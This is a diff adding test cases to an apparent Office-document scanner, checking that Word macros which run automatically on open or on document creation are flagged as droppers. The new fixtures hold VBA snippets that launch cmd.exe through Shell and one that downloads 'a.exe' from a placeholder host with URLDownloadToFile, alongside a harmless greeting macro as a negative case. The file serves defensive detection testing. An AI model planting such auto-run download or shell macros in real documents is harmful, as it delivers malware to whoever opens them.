@@ -446,6 +446,22 @@ TEST_F(DefaultOoxmlRules, DroppersAndHarmlessDocuments) {
        Docm("execute.docm", {{"ThisDocument", "Private Sub Document_Close()\r\n  ShellExecute 0, \"open\", \"x.exe\", "
                                               "\"\", \"\", 0\r\nEnd Sub\r\n"}}),
        "word/vbaProject.bin", "Macro.Word.AutoRunDropper", "OOXML_Word_AutoRun_Dropper"},
+      // A head without its parameter list, which VBA takes, and what Word
+      // runs when a document is made from the template.
+      {"AutoOpen without a parameter list runs cmd.exe",
+       Docm("bare.docm", {{"NewMacros", "Attribute VB_Name = \"NewMacros\"\r\nSub AutoOpen\r\n"
+                                         "  Shell \"cmd.exe /c calc\", vbHide\r\nEnd Sub\r\n"}}),
+       "word/vbaProject.bin", "Macro.Word.AutoRunDropper", "OOXML_Word_AutoRun_Dropper"},
+      {"Document_New downloads",
+       Docm("new.docm", {{"ThisDocument", "Private Sub Document_New()\r\n  URLDownloadToFile 0, \"http://x/a.exe\", "
+                                          "\"a.exe\", 0, 0\r\nEnd Sub\r\n"}}),
+       "word/vbaProject.bin", "Macro.Word.AutoRunDropper", "OOXML_Word_AutoRun_Dropper"},
+      {"AutoNew without a parameter list runs a shell",
+       Docm("autonew.docm", {{"NewMacros", "Attribute VB_Name = \"NewMacros\"\r\nPublic Sub AutoNew ' new document\r\n"
+                                            "  Shell \"cmd.exe /c calc\"\r\nEnd Sub\r\n"}}),
+       "word/vbaProject.bin", "Macro.Word.AutoRunDropper", "OOXML_Word_AutoRun_Dropper"},
+      {"an AutoNew that only types a greeting", Docm("greeting.docm", {{"Module1", sub("AutoNew", "Selection.TypeText \"Dear \"")}}),
+       "word/vbaProject.bin", "", ""},
       {"a name that only begins AutoOpen", Docm("later.docm", {{"Module1", sub("AutoOpenLater", "Shell \"calc.exe\"")}}),
        "word/vbaProject.bin", "", ""},
       {"AutoOpen with an object named shell",
